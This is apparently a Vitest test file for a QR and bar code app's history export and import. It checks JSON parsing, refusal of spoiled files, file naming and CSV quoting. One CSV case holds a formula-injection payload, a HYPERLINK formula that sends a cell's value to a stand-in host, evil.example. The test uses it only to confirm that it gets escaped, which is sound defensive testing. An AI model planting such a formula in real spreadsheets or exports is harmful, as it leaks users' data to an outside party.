/*
 * Checks the two files a history can be exported to, JSON for reading back and CSV for
 * spreadsheets. The fixture lists `made` and `read` are written out together, and the JSON is then
 * parsed again, either untouched or with one thing spoiled. A JSON file is taken whole or refused
 * whole with HistoryFileError, while CSV is only ever written here. Version 1 files stay readable
 * through a stored fixture.
 */
import { readFileSync } from 'node:fs';
import { describe, expect, it } from 'vitest';
import { Entity } from '../../src/db/entity';
import {
  HISTORY_FILE_FORMAT,
  HistoryFileError,
  historyFileName,
  historyToCsv,
  historyToJson,
  MAX_IMPORT_BYTES,
  parseHistoryJson,
} from '../../src/db/historyFile';

/**
 * The texts are picked for what they do to a file: double quotes inside a field, a CRLF inside a
 * field, and a bar code with a format. The first record is the one `fileWith` edits, and it is of
 * type 3, not a bar code.
 */
const made = [
  new Entity({
    id: 7,
    type: 3,
    qrcode_type: 1,
    create_time: '2024-5-6 7:8:9',
    no: '1714979289000001',
    content: '姓名:张三,电话:"123"',
    qrinfo: 'BEGIN:VCARD\nEND:VCARD',
    name: '张三',
    phone: '123',
  }),
  new Entity({
    id: 4,
    type: 4,
    qrcode_type: 1,
    create_time: 't',
    no: '4',
    content: '4006381333931',
    qrinfo: '4006381333931',
    format: 'EAN13',
  }),
  new Entity({
    id: 3,
    type: 1,
    qrcode_type: 1,
    create_time: 't',
    no: '2',
    content: 'line1\r\nline2',
    qrinfo: 'x',
  }),
];
const read = [
  new Entity({
    id: 5,
    type: 22,
    qrcode_type: 2,
    create_time: 't',
    no: '3',
    content: 'https://a.b/?q=1,2',
    qrinfo: 'h',
  }),
];

/** A file as the export writes it, with one record changed by `edit` (undefined deletes the column). */
function fileWith(edit: Record<string, unknown> = {}, top: Record<string, unknown> = {}): string {
  // Parsing a fresh export gives plain objects, so edits cannot leak into the shared fixture
  // entities or into the next case.
  const doc = JSON.parse(historyToJson(made, read));
  Object.assign(doc, top);
  for (const [k, v] of Object.entries(edit)) {
    if (v === undefined) delete doc.records[0][k];
    else doc.records[0][k] = v;
  }
  return JSON.stringify(doc);
}

describe('history JSON file', () => {
  it("reads back every column of both lists, a bar code's format included", () => {
    const back = parseHistoryJson(historyToJson(made, read));
    // Entities are compared by their maps, so a column that got lost or moved between records
    // shows up. The order is fixed too: the made list first, then the read one.
    expect(back.map((e) => e.toMap())).toEqual([...made, ...read].map((e) => e.toMap()));
    expect(back.find((e) => e.no === '4')!.format).toBe('EAN13');
    expect(JSON.parse(historyToJson(made, read))).toMatchObject({ format: HISTORY_FILE_FORMAT, version: 2 });
    // Written a record at a time, it is the one serialisation of the whole document.
    expect(historyToJson(made, read)).toBe(
      JSON.stringify({
        format: HISTORY_FILE_FORMAT,
        version: 2,
        records: [...made, ...read].map((e) => e.toMap()),
      }),
    );
    expect(historyToJson([], [])).toBe('{"format":"tessivo-history","version":2,"records":[]}');
  });

  it('reads a version-1 export of the build before formats: every record, each bar code NW-7', () => {
    const v1 = readFileSync(new URL('../fixtures/history-v1.json', import.meta.url), 'utf8');
    const back = parseHistoryJson(v1);
    expect(back).toHaveLength(12);
    expect(back.every((e) => e.format === null)).toBe(true);
    expect(back.filter((e) => e.type === 4).map((e) => e.content)).toEqual([
      '',
      '4006381333931',
      'a0123456789a',
    ]);
    // A format in a version-1 file is no part of that version.
    const doc = JSON.parse(v1);
    // Even null is refused, because the key itself is unknown to version 1, whatever its value.
    doc.records[0].format = null;
    expect(() => parseHistoryJson(JSON.stringify(doc))).toThrow(/unknown column "format"/);
  });

  // Each case spoils one thing in an otherwise good file. Cases about the value of a format also
  // set type 4, since on the type 3 record any format would be refused for the type alone, which
  // is a case of its own.
  it.each([
    ['not JSON', 'not json {'],
    ['a CSV export', historyToCsv(made, read)],
    ['another format', fileWith({}, { format: 'other' })],
    ['another version', fileWith({}, { version: 3 })],
    ['a version in a text', fileWith({}, { version: '2' })],
    ['a format that is none of ours', fileWith({ type: 4, format: 'QRCODE' })],
    ['NW-7 named as a format (it is stored as null)', fileWith({ type: 4, format: 'NW7' })],
    ['a format on a record that is no bar code', fileWith({ format: 'EAN13' })],
    ['a format as a number', fileWith({ type: 4, format: 13 })],
    ['no record list', fileWith({}, { records: {} })],
    ['a record missing no', fileWith({ no: undefined })],
    ['a record missing content', fileWith({ content: undefined })],
    ['a no that is not a number text', fileWith({ no: '12a' })],
    ['a no as a number', fileWith({ no: 12 })],
    ['a type as a text', fileWith({ type: '3' })],
    ['a fractional type', fileWith({ type: 3.5 })],
    ['a made record of a read kind', fileWith({ type: 21 })],
    ['a list number 3', fileWith({ qrcode_type: 3 })],
    ['an optional text as a number', fileWith({ phone: 123 })],
    ['an id as a text', fileWith({ id: '7' })],
    ['an unknown column', fileWith({ extra: 'x' })],
    ['a record that is a list', JSON.stringify({ format: HISTORY_FILE_FORMAT, version: 2, records: [[1]] })],
    ['a file above the size limit', ' '.repeat(MAX_IMPORT_BYTES + 1)],
  ])('refuses %s as a whole', (_what, text) => {
    expect(() => parseHistoryJson(text)).toThrow(HistoryFileError);
  });

  it('keeps the first of records sharing a number, and takes missing optional columns as null', () => {
    const doc = JSON.parse(historyToJson(made, read));
    // The copy is spread before `wifiname` is deleted below, so the two records share their `no`
    // but differ in content. Which content comes back tells which of them was kept.
    doc.records.push({ ...doc.records[0], content: 'second copy' });
    delete doc.records[0].wifiname;
    // JSON.parse rejects a leading byte-order mark, so the parser has to drop it before parsing.
    const back = parseHistoryJson(`\uFEFF${JSON.stringify(doc)}`);
    expect(back.map((e) => e.content)).toEqual([...made, ...read].map((e) => e.content));
    expect(back[0]!.wifiname).toBeNull();
  });

  it('is named after the local time of the export', () => {
    // Months count from 0 in a Date, so 0 must be written as 01 and 11 as 12. Each part is padded
    // to two digits, which keeps names in time order when sorted as text.
    expect(historyFileName(new Date(2024, 0, 2, 3, 4, 5), 'json')).toBe(
      'tessivo_history_20240102_030405.json',
    );
    expect(historyFileName(new Date(2024, 11, 31, 23, 59, 9), 'csv')).toBe(
      'tessivo_history_20241231_235909.csv',
    );
  });
});

describe('history CSV file', () => {
  it('starts with a byte-order mark and quotes every field as RFC 4180 has it', () => {
    const csv = historyToCsv(made, read);
    expect(csv.startsWith('\uFEFF"列表","类型","内容","时间"\r\n')).toBe(true);
    // `slice(1)` drops the byte-order mark. Splitting on CRLF also cuts the record whose content
    // holds one, so that record fills two entries, and the empty last entry shows that the final
    // line ends with CRLF too.
    expect(csv.slice(1).split('\r\n')).toEqual([
      '"列表","类型","内容","时间"',
      '"生成历史","名片","姓名:张三,电话:""123""","2024-5-6 7:8:9"',
      '"生成历史","条形码","4006381333931","t"',
      '"生成历史","文本","line1',
      'line2","t"',
      '"识别历史","网址","https://a.b/?q=1,2","t"',
      '',
    ]);
  });

  // A spreadsheet may run a cell as a formula when it starts with =, +, -, @, a tab or a carriage
  // return, so those get an apostrophe inside the quotes. Only the first character counts: 'a=1+1'
  // and ' =1+1' stay as they are.
  it.each([
    [
      '=HYPERLINK("http://evil.example/?x="&A1,"click me")',
      `"'=HYPERLINK(""http://evil.example/?x=""&A1,""click me"")"`,
    ],
    ['+1 555 0100', `"'+1 555 0100"`],
    ['-2+3', `"'-2+3"`],
    ['@SUM(A1:A2)', `"'@SUM(A1:A2)"`],
    ['\t=1+1', `"'\t=1+1"`],
    ['\r=1+1', `"'\r=1+1"`],
    ['a=1+1', '"a=1+1"'],
    [' =1+1', '" =1+1"'],
    ['', '""'],
  ])('writes the text %j of a record as the cell %s', (content, cell) => {
    // The same text goes into content and create_time, so both columns are shown to get the same
    // treatment.
    const e = new Entity({ ...read[0]!.toMap(), content, create_time: content });
    const line = historyToCsv([], [e]).split('\r\n')[1];
    expect(line).toBe(`"识别历史","网址",${cell},${cell}`);
  });
});
